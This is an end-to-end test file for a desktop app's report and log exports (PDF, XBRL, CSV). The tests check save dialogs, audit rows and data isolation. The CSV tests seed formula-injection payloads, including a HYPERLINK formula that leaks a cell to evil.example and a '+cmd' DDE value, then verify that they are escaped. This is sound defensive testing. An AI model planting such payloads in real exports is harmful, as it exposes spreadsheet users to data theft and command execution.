// The reports, the compliance export and the logs in the real program,
// signed in against the stand-in with a seeded month and a half of usage and
// a local history of answers (the signed-in user's and another user's):
// every report and log saved through the preset save dialog (the default
// names and filters read back from the preset file's calls), each file
// checked from outside, one audit row per save, a save into a missing folder
// and a cancelled dialog. Every CSV is read back with Python's csv module:
// outside texts that a spreadsheet would take for formulas come back as
// text with an apostrophe in front, and numbers as numbers. Screenshots of
// the hubs and every view, in both
// languages and both themes, and a picture of each PDF's first page in both
// languages go to build/test/artefacts/screens/.
import assert from 'node:assert/strict';
import { spawnSync } from 'node:child_process';
import { existsSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { after, before, describe, it } from 'node:test';
import { click } from './lib/frame.mjs';
import { saveScreen, screens, screensDir, useLanguage } from './lib/screens.mjs';
import { Standin } from './lib/standin.mjs';
import { go, seededEntries, signInProgram, textOf as text } from './lib/usageSession.mjs';
import { Driver, makeHome, waitFor } from './lib/webdriver.mjs';

const DB = 'sqlite:ovd.db';
const today = () => new Date().toISOString().slice(0, 10);

/** Runs a command-line checker; its standard output, or a failure with its error output. */
function tool(name, args) {
  const r = spawnSync(name, args, { encoding: 'utf8' });
  if (r.error) throw new Error(`cannot run ${name} (install poppler-utils and libxml2-utils): ${r.error.message}`);
  assert.equal(r.status, 0, `${name} ${args.join(' ')}: ${r.stderr}`);
  return r.stdout;
}

/** The rows of a CSV file as Python's csv module reads it (the reader spreadsheets' importers are measured against). */
function csvRows(file) {
  const script = 'import csv, json, sys\nwith open(sys.argv[1], newline="", encoding="utf-8") as f:\n    print(json.dumps(list(csv.reader(f, strict=True))))';
  return JSON.parse(tool('python3', ['-c', script, file]));
}

/** No cell a spreadsheet would evaluate: none begins with "=", "+", "-", "@", a tab or CR. */
function assertNoFormulaCell(rows, what) {
  for (const row of rows) for (const cell of row) assert.doesNotMatch(cell, /^[=+\-@\t\r]/, `${what}: ${JSON.stringify(row)}`);
}

async function sql(session, cmd, query, values = []) {
  const r = await session.invoke(`plugin:sql|${cmd}`, { db: DB, query, values });
  if (!r.ok) throw new Error(`${query}: ${r.error}`);
  return r.value;
}

/** A local history: 40 answers of the user over four models, every third with recall; three answers of another user. */
async function seedHistory(session, user) {
  const now = Date.now();
  await sql(session, 'execute', 'INSERT INTO conversations (id, title, created_at, updated_at, user_id) VALUES ($1, $2, $3, $3, $4)', [
    'e2e-reports',
    'Quarterly planning',
    new Date(now - 3_600_000).toISOString(),
    user,
  ]);
  await sql(
    session,
    'execute',
    `WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n WHERE i < 40)
     INSERT INTO messages (id, conv_id, role, content, tokens_saved, tokens_saved_customer, tokens_saved_orvaco, recall_count,
       compression_ratio, original_tokens, compressed_tokens, cost_without_orva, listprice_usd, model_used, recall_keywords, ts,
       customer_charge, customer_savings, user_id)
     SELECT 'e2e-' || i, 'e2e-reports', 'assistant',
       '### Answer ' || i || char(10) || '- the **plan** for week ' || i || ' with the budget and the owners of each step',
       900 + i * 10, (900 + i * 10) * 6 / 10, (900 + i * 10) * 4 / 10,
       CASE WHEN i % 3 = 0 THEN 1 + i % 4 ELSE 0 END, 0.55 + (i % 9) / 100.0, 1400 + i * 10, 500,
       0.012, CASE WHEN i % 2 = 0 THEN 0.014 ELSE NULL END,
       CASE i % 4 WHEN 0 THEN 'gpt-4o-2024-08-06' WHEN 1 THEN 'claude-sonnet-4' WHEN 2 THEN 'mistral-large-latest' ELSE 'gemini-2.5-pro' END,
       CASE WHEN i % 3 = 0 THEN '["budget","owners","week ' || (i % 5) || '"]' ELSE NULL END,
       strftime('%Y-%m-%dT%H:%M:%fZ', $1 / 1000.0 - (40 - i) * 300, 'unixepoch'), 0.0042, 0.0031, $2
     FROM n`,
    [now, user],
  );
  await sql(
    session,
    'execute',
    `INSERT INTO messages (id, conv_id, role, content, tokens_saved, recall_count, model_used, recall_keywords, ts, user_id)
     VALUES ('other-1', 'e2e-reports', 'assistant', 'not yours', 5000, 7, 'other-users-model', '["other-users-keyword"]', $1, 'someone-else'),
            ('other-2', 'e2e-reports', 'assistant', 'not yours', 5000, 7, 'other-users-model', NULL, $1, 'someone-else'),
            ('other-3', 'e2e-reports', 'assistant', 'not yours', 5000, 7, 'other-users-model', NULL, $1, 'someone-else')`,
    [new Date(now).toISOString()],
  );
}

describe('the reports and logs, signed in', () => {
  const home = makeHome();
  const answersFile = join(home, 'dialog-answers.json');
  let standin;
  let driver;
  let session;

  /** The save dialog's next answers (paths, or null for a cancel); the calls so far are forgotten. */
  const answerSave = (...answers) => writeFileSync(answersFile, JSON.stringify({ save: answers }));
  const dialogCalls = () => JSON.parse(readFileSync(answersFile, 'utf8')).calls ?? [];
  const exportAudit = () => sql(session, 'select', "SELECT action, details FROM audit_log WHERE category = 'export' ORDER BY ts, rowid");
  const alertText = () => text(session, '[role="alert"]');
  /** The export rows once `count` of them are there (each save appends its row without waiting for it). */
  const auditedExports = (count) =>
    waitFor(async () => {
      const rows = await exportAudit();
      return rows.length >= count ? rows : null;
    }, { what: `${count} export audit rows` });

  /** Until the saved box names the path (the save has ended and the buttons are enabled again). */
  const savedTo = (path) =>
    waitFor(async () => (await text(session, '[data-testid="saved-box"]'))?.endsWith(`: ${path}`), { what: `the saved box for ${path}` });

  /** Clicks the view's export button with one save answer; the dialog's call once the host answered it. */
  async function saveThrough(button, path) {
    answerSave(path);
    await click(session, button);
    const [call] = await waitFor(() => (dialogCalls().length === 1 ? dialogCalls() : null), { what: `the save dialog for ${path}` });
    return call.args.options;
  }

  before(async () => {
    standin = await Standin.start();
    await standin.seedUsage({ entries: seededEntries() });
    writeFileSync(answersFile, '{}');
    driver = await Driver.start({ env: { ...standin.env(), OVD_TEST_DIALOG_ANSWERS: answersFile, LANG: 'en_US.UTF-8' }, home, keepHome: true });
    session = await driver.newSession();
    await signInProgram(session, standin);
    const user = await waitFor(async () => (await sql(session, 'select', "SELECT value FROM settings WHERE key = 'USER_ID'"))[0]?.value, {
      what: 'the signed-in user',
    });
    await seedHistory(session, user);
  });
  after(async () => {
    await session?.close();
    await driver?.stop();
    await standin?.stop();
    rmSync(home, { recursive: true, force: true });
  });

  it('shows the two hubs with their cards', async () => {
    await go(session, '/reports', 'reports-hub');
    assert.equal(await session.execute('return document.querySelectorAll(\'[data-testid="reports-hub"] a[data-testid="hub-card"]\').length'), 5);
    await screens(session, 'reports-hub');
    await go(session, '/logs', 'logs-hub');
    assert.equal(await session.execute('return document.querySelectorAll(\'[data-testid="logs-hub"] a[data-testid="hub-card"]\').length'), 3);
    await screens(session, 'logs-hub');
  });

  const REPORTS = [
    { name: 'klima', path: '/reports/klima', ready: 'klima-summary', stem: 'klimarapport-', title: { en: 'Climate Report', nb: 'Klimarapport' }, details: 'period=month' },
    { name: 'total', path: '/reports/total', ready: 'total-summary', stem: 'totalrapport-', title: { en: 'Usage Report', nb: 'Bruksrapport' }, details: 'period=month' },
    { name: 'models', path: '/reports/models', ready: 'models-table', stem: 'modellfordeling-', title: { en: 'Model Distribution', nb: 'Modellfordeling' }, details: 'rows=4' },
    { name: 'trelm', path: '/reports/trelm', ready: 'trelm-compression', stem: 'trelm-besparelser-', title: { en: 'TRELM Savings', nb: 'TRELM-besparelser' }, details: null },
  ];

  it('saves every report as a PDF in both languages through the save dialog, one audit row each', async () => {
    for (const report of REPORTS) {
      await go(session, report.path, report.ready);
      assert.doesNotMatch(await text(session, 'main, body'), /other-users/);
      await screens(session, `report-${report.name}`);
      for (const language of ['en', 'nb']) {
        await useLanguage(session, language);
        const file = join(home, `${report.name}-${language}.pdf`);
        const options = await saveThrough('[data-testid="report-generate"]', file);
        assert.deepEqual(options, { defaultPath: `${report.stem}${today()}.pdf`, filters: [{ name: 'PDF', extensions: ['pdf'] }] });
        await savedTo(file);
        const info = tool('pdfinfo', [file]);
        assert.match(info, /Page size:\s+595\.28 x 841\.89 pts \(A4\)/);
        const words = tool('pdftotext', ['-f', '1', '-l', '1', file, '-']);
        assert.ok(words.includes(report.title[language]), `${report.name} in ${language}: ${words.slice(0, 200)}`);
        assert.doesNotMatch(words, /other-users/);
        tool('pdftoppm', ['-r', '100', '-f', '1', '-l', '1', '-png', '-singlefile', file, join(screensDir, `report-${report.name}-pdf-${language}`)]);
      }
      await saveScreen(session, `report-${report.name}-saved-nb-dark`);
      await useLanguage(session, 'en');
    }
    assert.deepEqual(
      await auditedExports(REPORTS.length * 2),
      REPORTS.flatMap((r) => [0, 1].map(() => ({ action: `export.pdf.${r.name}`, details: r.details }))),
    );
  });

  it('saves the compliance export as XBRL and CSV through the save dialog', async () => {
    await go(session, '/reports/compliance', 'compliance-facts');
    assert.equal(await session.execute('return document.querySelector(\'[data-testid="report-period"]\').value'), 'year');
    await screens(session, 'report-compliance');
    const before = (await exportAudit()).length;

    const xbrl = join(home, 'compliance.xbrl');
    assert.deepEqual(await saveThrough('[data-testid="compliance-xbrl"]', xbrl), {
      defaultPath: `compliance-esrs-e1-${today()}.xbrl`,
      filters: [{ name: 'XBRL', extensions: ['xbrl', 'xml'] }],
    });
    await savedTo(xbrl);
    tool('xmllint', ['--noout', xbrl]);
    const instance = readFileSync(xbrl, 'utf8');
    assert.equal(instance.match(/contextRef="C_PERIOD"/g).length, 7);
    assert.match(instance, /<xbrli:identifier scheme="https:\/\/orvaco\.test\/customers">Analytical Engines AS<\/xbrli:identifier>/);

    const csv = join(home, 'compliance.csv');
    assert.deepEqual(await saveThrough('[data-testid="compliance-csv"]', csv), {
      defaultPath: `compliance-esrs-e1-${today()}.csv`,
      filters: [{ name: 'CSV', extensions: ['csv'] }],
    });
    await savedTo(csv);
    const lines = readFileSync(csv, 'utf8').split('\n');
    assert.equal(lines.length, 8);
    assert.equal(lines[0], 'element,value,unit,context_period_start,context_period_end,organisation');
    const facts = csvRows(csv);
    assert.deepEqual(facts.map((row) => row.length), [6, 6, 6, 6, 6, 6, 6, 6]);
    for (const [, value, , , , organisation] of facts.slice(1)) {
      assert.ok(Number.isFinite(Number(value)), value);
      assert.equal(organisation, 'Analytical Engines AS');
    }
    await saveScreen(session, 'report-compliance-saved-en-dark');
    assert.deepEqual((await auditedExports(before + 2)).slice(before), [
      { action: 'export.xbrl.compliance', details: 'period=year' },
      { action: 'export.csv.compliance', details: 'period=year' },
    ]);
  });

  // Outside texts that a spreadsheet would evaluate: a title the model
  // wrote, model names from the proxy, recalled keywords, audit details.
  const TITLE = '=HYPERLINK("https://evil.example/?leak="&A1,"Open")';
  const MODELS = ["+cmd|' /C calc'!A0", '@SUM(A1:A9)'];
  const KEYWORDS = '["-2+3","budget"]';
  const DETAILS = '=1+1';
  // Column by column, what each log's rows hold when read back: the number columns as numbers.
  const numeric = (cell) => assert.match(cell, /^\d+(\.\d+)?$/);
  const LOGS = [
    {
      name: 'requests', path: '/logs/requests', ready: 'request-log-table', stem: 'forespørsels-logg-',
      header: 'timestamp,model,tokens_in,tokens_out,recall,cost_usd', rows: 42, numbers: [2, 3, 4, 5],
      formulas: (rows) => assert.deepEqual(rows.filter((r) => r[1].startsWith("'")).map((r) => r[1]).sort(), MODELS.map((m) => `'${m}`).sort()),
    },
    {
      name: 'recall', path: '/logs/recall', ready: 'recall-log-table', stem: 'recall-detaljer-',
      header: 'timestamp,conversation,recall_count,keywords', rows: 15, numbers: [2],
      formulas: (rows) =>
        assert.deepEqual(rows.filter((r) => r[1] === `'${TITLE}`).map((r) => r[3]), ["'-2+3; budget", "'-2+3; budget"]),
    },
    {
      name: 'audit', path: '/logs/audit', ready: 'audit-log-table', stem: 'audit-log-',
      header: 'timestamp,category,action,details', numbers: [],
      formulas: (rows) => assert.deepEqual(rows.filter((r) => r[2] === 'e2e.formula').map((r) => r[3]), [`'${DETAILS}`]),
    },
  ];

  it('exports every log as CSV through the save dialog, one audit row each, with no formula in a cell', async () => {
    const user = (await sql(session, 'select', "SELECT value FROM settings WHERE key = 'USER_ID'"))[0].value;
    const now = new Date().toISOString();
    await sql(session, 'execute', 'INSERT INTO conversations (id, title, created_at, updated_at, user_id) VALUES ($1, $2, $3, $3, $4)', [
      'e2e-formula', TITLE, now, user,
    ]);
    for (const [i, model] of MODELS.entries()) {
      await sql(
        session,
        'execute',
        `INSERT INTO messages (id, conv_id, role, content, recall_count, original_tokens, compressed_tokens, model_used, recall_keywords, ts,
           customer_charge, user_id) VALUES ($1, 'e2e-formula', 'assistant', '-1 step', 1, 1400, 500, $2, $3, $4, 0.0042, $5)`,
        [`e2e-formula-${i}`, model, KEYWORDS, now, user],
      );
    }
    await sql(session, 'execute', "INSERT INTO audit_log (id, user_id, category, action, details, ts) VALUES ('e2e-formula', $1, 'data', 'e2e.formula', $2, $3)", [
      user, DETAILS, now,
    ]);
    let exports = (await exportAudit()).length;
    for (const log of LOGS) {
      // The audit log lists the exports so far (and the sign-in's rows).
      const auditCount = (await sql(session, 'select', 'SELECT COUNT(*) AS n FROM audit_log'))[0].n;
      await go(session, log.path, log.ready);
      assert.doesNotMatch(await text(session, 'main, body'), /other-users/);
      await screens(session, `log-${log.name}`);
      const file = join(home, `${log.name}.csv`);
      const options = await saveThrough('[data-testid="log-export"]', file);
      assert.deepEqual(options, { defaultPath: `${log.stem}${today()}.csv`, filters: [{ name: 'CSV', extensions: ['csv'] }] });
      await waitFor(() => existsSync(file), { what: `the ${log.name} CSV` });
      const lines = readFileSync(file, 'utf8').split('\n');
      assert.equal(lines[0], log.header);
      assert.equal(lines.length - 1, log.rows ?? auditCount);
      const [header, ...rows] = csvRows(file);
      assert.deepEqual(header, log.header.split(','));
      assert.equal(rows.length, lines.length - 1, 'one record per line');
      for (const row of rows) {
        assert.equal(row.length, header.length, JSON.stringify(row));
        for (const column of log.numbers) numeric(row[column]);
      }
      assertNoFormulaCell(rows, log.name);
      log.formulas(rows);
      exports += 1;
      assert.deepEqual((await auditedExports(exports)).at(-1), { action: `export.csv.${log.name}`, details: `rows=${lines.length - 1}` });
    }
  });

  it('shows the host’s text for a missing folder, with no audit row, and nothing for a cancel', async () => {
    const before = (await exportAudit()).length;
    await go(session, '/reports/klima', 'klima-summary');
    const missing = join(home, 'no-such-folder', 'klima.pdf');
    await saveThrough('[data-testid="report-generate"]', missing);
    await waitFor(alertText, { what: 'the error box' });
    assert.match(await alertText(), new RegExp(`^Failed to write ${missing}: `));
    await screens(session, 'report-klima-write-failed', { themes: ['dark'] });

    await saveThrough('[data-testid="report-generate"]', null);
    await waitFor(async () => session.execute('return !document.querySelector(\'[data-testid="report-generate"]\').disabled'), {
      what: 'the button back',
    });
    assert.equal(await alertText(), null);
    assert.equal(await text(session, '[data-testid="saved-box"]'), null);

    await go(session, '/logs/requests', 'request-log-table');
    await saveThrough('[data-testid="log-export"]', join(home, 'missing', 'requests.csv'));
    await waitFor(alertText, { what: 'the error box' });
    assert.match(await alertText(), /^Failed to write /);
    // A new export clears the last failure; a cancel shows nothing in its place.
    await saveThrough('[data-testid="log-export"]', null);
    assert.equal(await alertText(), null);
    assert.equal((await exportAudit()).length, before);
    assert.equal(existsSync(missing), false);
  });
});
